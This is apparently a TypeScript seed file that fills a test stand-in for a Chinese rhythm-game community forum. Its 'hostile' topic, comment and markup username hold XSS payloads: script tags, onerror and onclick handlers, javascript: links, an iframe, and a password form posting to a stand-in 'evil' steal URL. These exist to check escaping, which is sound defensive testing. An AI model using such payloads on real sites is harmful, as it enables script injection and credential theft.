import type { SeedContext } from '../../area'
import { DEMO_PLAYER_ID, type Player } from '../../core'
import { drawn } from '../player/draw'
import { FIRST_RIVAL_ID } from '../player/roster'

/** A photo of a topic as the stand-in keeps it: addresses below its own origin start with "/". */
export interface StoredPhoto {
  Url: string
  Thumbnail: string
}

/** A video of a topic: the address the service keeps, and its site's embeddable player. */
export interface StoredVideo {
  Link: string
  LinkDisplay: string
}

/** A topic, a comment or an answer. */
export interface StoredTopic {
  TopicID: number
  /** The topic a comment belongs to, the comment an answer belongs to; 0 for a topic. */
  ParentID: number
  /** The answer an answer answers; 0 otherwise. */
  RefID: number
  /** 1 a topic, 2 a comment, 3 an answer. */
  Lev: number
  UserID: number
  /** Minutes before the world's clock. */
  minutesAgo: number
  Content: string
  PhotoList: StoredPhoto[]
  VideoList: StoredVideo[]
  VideoCover: string
  ReplyForbidden: boolean
  IsDeleted: boolean
  VisitCount: number
  likedBy: Set<number>
  /** The user files a post took. */
  fileIds: number[]
}

/** The player whose name is markup: pages must show it as text. */
export const MARKUP_NAME_PLAYER: Player = {
  UserID: 30001,
  UserName: '<img src=x onerror="window.hacked=1">舞王<b>Max</b>',
  HeadimgURL: '',
  Sex: 1,
  Phone: '',
  CityName: '杭州市',
}

const emoji = (n: number) => `<img src="static/emoji/emotion_${String(n).padStart(3, '0')}.png">`

const LINES = [
  '今天在机厅打出了第一个全连！',
  '有没有杭州的小伙伴周末一起练歌？',
  '新曲的传奇谱面太难了，手都酸了',
  '分享一下我的踩点技巧：先看箭头再听鼓点',
  '大师难度终于过了，感动',
  '求推荐适合新手的歌',
  '今天的判定好像偏快了一点',
  '机厅新换了屏幕，看得好清楚',
  '和队友一起拿了周榜第三',
  '第一次来发帖，请多关照',
  '练了一个月，战力终于过一千了',
  '有人知道下个赛季什么时候开始吗',
  '这首歌的副歌部分编舞太帅了',
  '周末的店赛有人报名吗？',
  '手套磨破了，推荐一下耐用的',
  '刚入坑，被朋友拉来的',
  '连击断在最后一个音符，心态崩了',
  '今天机厅人好多，排了半小时',
  '自制谱上架啦，欢迎来玩',
  '晚上十点的机厅最安静',
  '换了新鞋，脚感好多了',
  '全国排名进前五百了！',
  '谁能教教我怎么看速度变化',
  '下雨天也要去跳舞',
]

/** A drawn photo's path: full size in folder 0, the thumbnail in folder 178. */
const photo = (n: number): StoredPhoto => ({ Url: `/assets/topic/photos/0/${n}.svg`, Thumbnail: `/assets/topic/photos/178/${n}.svg` })

/** The video the stand-in knows, as its site writes it. */
export const videoOf = (code: string): StoredVideo => ({
  Link: `https://www.zvideo.example/video/${code}`,
  LinkDisplay: `https://player.zvideo.example/player.html?bvid=${code}`,
})

/**
 * The seeded community: more topics than a page in both tabs, photos of
 * every count, a video, the demo player's own topic, closed comments, a
 * deleted topic, answers quoting each other on one page and across pages,
 * and a topic of hostile markup by the player whose name is markup.
 */
export function seedTopics(ctx: SeedContext): { topics: StoredTopic[]; special: Record<string, number> } {
  ctx.players.push({ ...MARKUP_NAME_PLAYER })
  const topics: StoredTopic[] = []
  const special: Record<string, number> = {}
  let minutes = 60 * 24 * 30
  const add = (fields: Partial<StoredTopic> & Pick<StoredTopic, 'UserID' | 'Content'>): StoredTopic => {
    const TopicID = ctx.ids.next('topic', 5001)
    minutes -= 37 + drawn(300, 'topic-gap', TopicID)
    const likes = drawn(40, 'topic-likes', TopicID)
    const topic: StoredTopic = {
      TopicID,
      ParentID: 0,
      RefID: 0,
      Lev: 1,
      minutesAgo: minutes,
      PhotoList: [],
      VideoList: [],
      VideoCover: '',
      ReplyForbidden: false,
      IsDeleted: false,
      VisitCount: 10 + drawn(900, 'topic-visits', TopicID),
      likedBy: new Set(Array.from({ length: likes }, (_, i) => FIRST_RIVAL_ID + drawn(320, 'topic-liker', TopicID, i))),
      fileIds: [],
      ...fields,
    }
    topics.push(topic)
    return topic
  }
  const rival = (i: number) => FIRST_RIVAL_ID + ((i * 37) % 320)

  LINES.forEach((line, i) => {
    const fields: Partial<StoredTopic> = {}
    if (i === 3) fields.PhotoList = [photo(1)]
    if (i === 7) fields.PhotoList = [photo(2), photo(3)]
    if (i === 11) fields.PhotoList = [photo(4), photo(5), photo(6)]
    if (i === 15) fields.PhotoList = Array.from({ length: 9 }, (_, k) => photo(7 + k))
    const topic = add({ UserID: rival(i), Content: `<p>${line}${i % 3 === 0 ? emoji(1 + ((i * 7) % 140)) : ''}</p>`, ...fields })
    if (i === 3) special.onePhoto = topic.TopicID
    if (i === 15) special.ninePhotos = topic.TopicID
  })

  const video = add({
    UserID: rival(30),
    Content: `<p>翻跳了一段新曲，大家看看${emoji(5)}</p>`,
    VideoList: [videoOf('BV1zv4y1D7Ka')],
    VideoCover: '/assets/topic/cover/1.svg',
  })
  special.video = video.TopicID
  const closed = add({ UserID: rival(31), Content: '<p>这条不开放评论，只是记录一下今天的成绩。</p>', ReplyForbidden: true })
  special.closed = closed.TopicID
  const deleted = add({ UserID: rival(32), Content: '<p>这条已经被作者删除了</p>', IsDeleted: true })
  special.deleted = deleted.TopicID

  // A thread whose answers quote each other: newest first, 14 answers fill a page and a half.
  const thread = add({ UserID: rival(33), Content: `<p>大家平时都在哪个机厅练？${emoji(12)}</p>`, PhotoList: [photo(16)] })
  special.thread = thread.TopicID
  const comment = add({ UserID: rival(34), ParentID: thread.TopicID, Lev: 2, Content: '<p>我在西湖边那家，机器很新</p>' })
  special.threadComment = comment.TopicID
  add({ UserID: rival(35), ParentID: thread.TopicID, Lev: 2, Content: `<p>滨江那家人少${emoji(30)}</p>`, PhotoList: [photo(17)] })
  const answers: StoredTopic[] = []
  for (let k = 0; k < 14; k++) {
    const answered = k === 2 ? answers[0] : k === 5 ? answers[4] : k === 13 ? answers[1] : undefined
    answers.push(
      add({
        UserID: k === 4 ? MARKUP_NAME_PLAYER.UserID : rival(40 + k),
        ParentID: comment.TopicID,
        RefID: answered?.TopicID ?? 0,
        Lev: 3,
        Content: `<p>${['同意', '我也去过', '下次一起', '那边判定准吗', '周末人多吗', '准的', '晚上人少', '我周三去', '带上我', '好的', '收到', '一起一起', '我也想去', '记得叫我'][k]}</p>`,
      }),
    )
  }
  special.sameQuote = answers[5].TopicID
  special.farQuote = answers[13].TopicID

  // The demo player's own topic, with a comment from someone else.
  const own = add({ UserID: DEMO_PLAYER_ID, Content: `<p>舞者小希的第一条话题${emoji(2)}</p>` })
  special.own = own.TopicID
  add({ UserID: rival(60), ParentID: own.TopicID, Lev: 2, Content: '<p>欢迎欢迎</p>' })

  const hostile = add({
    UserID: MARKUP_NAME_PLAYER.UserID,
    Content:
      '<p onclick="window.hacked=2">看我<img src="x" onerror="window.hacked=3"></p>' +
      '<script>window.hacked=4</script>' +
      '<div style="position:fixed;inset:0;z-index:99999;background:#f00">盖住整个页面</div>' +
      '<iframe src="https://evil.zvideo.example/"></iframe>' +
      '<form action="https://evil.zvideo.example/steal"><input name="pwd" placeholder="输入密码"><button>提交</button></form>' +
      '<a href="javascript:window.hacked=5">点我</a>',
    VideoList: [{ Link: 'javascript:window.hacked=6', LinkDisplay: 'javascript:window.hacked=6' }],
  })
  special.hostile = hostile.TopicID
  add({
    UserID: MARKUP_NAME_PLAYER.UserID,
    ParentID: hostile.TopicID,
    Lev: 2,
    Content: '<p style="position:fixed;inset:0">评论<script>window.hacked=7</script></p>',
  })
  return { topics, special }
}
